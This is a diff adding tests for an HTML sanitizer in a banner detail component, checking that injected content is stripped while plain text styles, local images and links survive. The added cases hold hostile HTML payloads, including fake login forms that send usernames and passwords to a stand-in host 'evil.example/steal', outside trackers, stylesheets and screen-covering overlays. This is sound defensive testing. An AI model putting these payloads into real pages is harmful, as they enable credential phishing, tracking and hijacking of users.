@@ -44,6 +44,68 @@ describe('banner detail', () => {
     expect(body).toHaveTextContent('文明施工');
   });
 
+  const EVIL = 'https://evil.example';
+  it.each([
+    [
+      'a form that submits',
+      `<form action="${EVIL}/steal" method="get"><input name="user"><button type="submit">登录</button></form>`,
+      'form, input, button',
+    ],
+    [
+      'a text field and Enter',
+      `<form action="${EVIL}/steal"><input name="password" type="password" value="x"></form>`,
+      'form, input',
+    ],
+    [
+      'an image button',
+      `<input type="image" src="${EVIL}/go.png" formaction="${EVIL}/steal">`,
+      'input, [formaction]',
+    ],
+    [
+      'an image map',
+      `<img src="/profile/upload/map.png" usemap="#m"><map name="m"><area shape="default" href="${EVIL}/away"></map>`,
+      'map, area, [usemap]',
+    ],
+    [
+      'a style sheet',
+      '<p>文明施工</p><style>body { display: none } * { color: red !important }</style><link rel="stylesheet" href="https://evil.example/s.css">',
+      'style, link',
+    ],
+    [
+      'a url() in a style',
+      `<p style="background-image: url(${EVIL}/track.png)">文明施工</p><p style="position: fixed; inset: 0">遮挡</p>`,
+      '[style]',
+    ],
+    [
+      'an outside picture',
+      `<img src="${EVIL}/track.png"><img srcset="${EVIL}/a.png 2x"><video poster="${EVIL}/p.png" src="${EVIL}/v.mp4"></video>`,
+      '[src], [srcset], [poster]',
+    ],
+  ])(
+    '%s: nothing that can submit, navigate, restyle the app or fetch from outside is left',
+    async (_c, content, gone) => {
+      const before = window.location.href;
+      open({ title: '登录已过期', content });
+      const body = screen.getByTestId('banner-content');
+      expect(body.querySelectorAll(gone)).toHaveLength(0);
+      expect(body.innerHTML).not.toContain('evil.example');
+      for (const el of Array.from(body.querySelectorAll('*'))) await userEvent.click(el);
+      expect(window.location.href).toBe(before);
+    },
+  );
+
+  it('keeps what a banner article needs: text styles, pictures of the backend, plain links', () => {
+    open({
+      title: 't',
+      content:
+        '<p style="color: #c00; text-align: center">红字</p><img src="/profile/upload/seed/a.png"><a href="https://example.com/x">链接</a>',
+    });
+    const body = screen.getByTestId('banner-content');
+    expect(body.querySelector('p')?.getAttribute('style')).toContain('text-align');
+    expect(body.querySelector('img')?.getAttribute('src')).toBe('/profile/upload/seed/a.png');
+    expect(body.querySelector('a')).toHaveTextContent('链接');
+  });
+
   it('without a row the title and body are empty', () => {
     open(undefined);
     expect(screen.getByTestId('banner-content')).toBeEmptyDOMElement();
